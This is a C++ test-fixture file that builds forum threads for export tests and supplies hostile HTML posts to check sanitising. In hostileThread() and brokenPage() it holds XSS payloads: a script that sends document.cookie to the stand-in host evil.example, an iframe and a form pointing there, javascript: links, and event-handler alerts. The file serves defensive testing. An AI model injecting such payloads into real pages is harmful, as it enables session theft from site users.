/*
 * Fills a temporary library with forum threads for the export tests and supplies the hostile
 * markup they are tried on. storeThread takes each page through rendering, decoding and parsing
 * before storePage writes its posts; storePage can also be called directly with raw posts that no
 * parser has seen. Page 0 has to come first, because it creates the thread record whose id the
 * other pages are stored under. A library that cannot be made throws from the constructor, while
 * later failures are recorded as gtest expectations.
 */
#include "ExportLibrary.h"

#include "html/HtmlDocument.h"
#include "forum/PageDecoder.h"
#include "forum/ClassicLayout.h"

#include <QDir>

#include <gtest/gtest.h>

#include <stdexcept>

ExportLibrary::ExportLibrary()
{
    const QString file = mDir.path(QStringLiteral("library.mdb"));
    StoreError error = Library::create(file);
    if (error.ok())
        mLibrary = Library::open(file, &error);
    // Covers a failed create as well as a failed open, since both leave the pointer null and the
    // reason in error. It throws because gtest's ASSERT macros cannot be used in a constructor and
    // library() dereferences the pointer unchecked.
    if (!mLibrary)
        throw std::runtime_error(error.message.toStdString());
}

qint32 ExportLibrary::storeThread(const FixtureThread& thread)
{
    qint32 threadId = 0;
    for (int page = 0; page < thread.pages.size(); ++page) {
        const QString text = PageDecoder::decode(ForumFixture::renderPage(thread, page),
                                                 QByteArrayLiteral("text/html"));
        const ThreadPage parsed =
            ClassicLayout().parse(*HtmlDocument::parse(text).document, thread.address(page));
        // Not an ASSERT: those need a void function, and this one returns the id.
        EXPECT_EQ(parsed.posts.size(), thread.pages.at(page).size()) << "page " << page;
        // Later pages parse to an empty starter, so the record can only be made from the first
        // one.
        if (page == 0) {
            const StoreResult<ThreadRecord> added =
                mLibrary->addThread(parsed.title, parsed.starter, thread.address(0));
            EXPECT_TRUE(added.ok()) << added.error.message.toStdString();
            threadId = added.value.id;
        }
        QList<PagePost> posts;
        for (const ThreadPost& post : parsed.posts)
            posts.append({post.header, post.bodyHtml});
        // pages and pageIds run in parallel: a page's posts are stored under the id at the same
        // index.
        storePage(threadId, thread.pageIds.at(page), posts);
    }
    return threadId;
}

void ExportLibrary::storePage(qint32 threadId, const QString& pageId, const QList<PagePost>& posts)
{
    const StoreResult<int> stored = mLibrary->replacePagePosts(threadId, pageId, posts);
    EXPECT_TRUE(stored.ok()) << stored.error.message.toStdString();
    EXPECT_EQ(stored.value, posts.size());
}

QStringList ExportLibrary::files() const
{
    // Folders and hidden entries are listed too, so a leftover of either kind shows up when a test
    // compares the folder before and after.
    return QDir(mDir.root())
        .entryList(QDir::Files | QDir::Dirs | QDir::Hidden | QDir::NoDotAndDotDot, QDir::Name);
}

FixtureThread hostileThread()
{
    // Seven posts a page, which the edits up to first[6] rely on.
    FixtureThread thread = FixtureThread::make(
        QStringLiteral("《围城》读后 &lt;&amp;&gt;&quot; 续"),
        {QStringLiteral("31006"), QStringLiteral("31007"), QStringLiteral("31008")}, 7, 5);
    const QString starter = thread.starter();
    QList<FixturePost>& first = thread.pages[0];
    first[0].body = QStringLiteral(
        "\n　　楼主开篇。&nbsp;&nbsp;第二句<br>　　<b>粗体没有关<i>斜体"
        "<script>document.location='http://evil.example/?'+document.cookie</script>"
        "<img src=\"http://static.tianya.cn/img/loading.gif\" "
        "original=\"http://img3.laibafile.cn/p/m/123.jpg\" onerror=\"alert(1)\" alt=\"风景\">"
        "<br>");
    first[3].body = QStringLiteral(
        "<iframe src=\"http://evil.example/frame\">框架里的字</iframe>"
        "<font color=red face=宋体><center>居中<p>段落</font>"
        "&lt;script&gt;alert(\"文本\")&lt;/script&gt; 1 < 2 > 0 <>"
        "<a href=\"javascript:alert(2)\" onclick=\"alert(3)\">坏链接</a>"
        "<a href=\"http://www.tianya.cn/a b?x=<1>&amp;y=\">好链接</a>"
        "<ul>列表前的字<li>一<li>二</ul><li>孤立的项"
        "<svg onload=\"alert(4)\"><circle r=\"1\"/></svg>"
        "<form action=\"http://evil.example\"><input name=q value=x>表单里的字</form>"
        "<marquee>滚动</marquee><table><tr><th><h2>表头</h2><td>格<caption>晚到的标题</caption>"
        "</table><dl><dt>词<dd>释义</dl><hr><bdo>反向</bdo><span style=\"color:red\">红");
    first[6].body = QStringLiteral("　　第三个楼主帖&#12288;全角空格与&#160;不换行空格");
    // Puts unclosed markup beyond the first page in the starter's own posts, so a view of the
    // starter alone meets it too.
    for (FixturePost& post : thread.pages[1]) {
        if (post.author == starter)
            post.body += QStringLiteral("<p>楼主在第二页<p onmouseover=\"alert(5)\">二段");
    }
    return thread;
}

QList<PagePost> brokenPage()
{
    // arg() fills the lowest-numbered marker first, so the author must come before the day: 网友Z
    // and then 2 give 2011-06-02.
    const QString header = QStringLiteral("作者：%1　回复日期：2011-06-0%2 09:00:00　回复");
    return {
        {header.arg(QStringLiteral("楼主5")).arg(1),
         QStringLiteral(
             "控制\x01字\x0B符\x1F与\x7F和\u0085以及\uFFFE还有\uFFFF<div><table><tr><td>未关的"
             "<b><i>标签<p>与 < 散落的尖括号")},
        {header.arg(QStringLiteral("网友Z")).arg(2),
         QStringLiteral("<<<>>>&&&;&#0;&#x1;&bogus;</div></div></b><img onerror=alert(6)>")},
    };
}
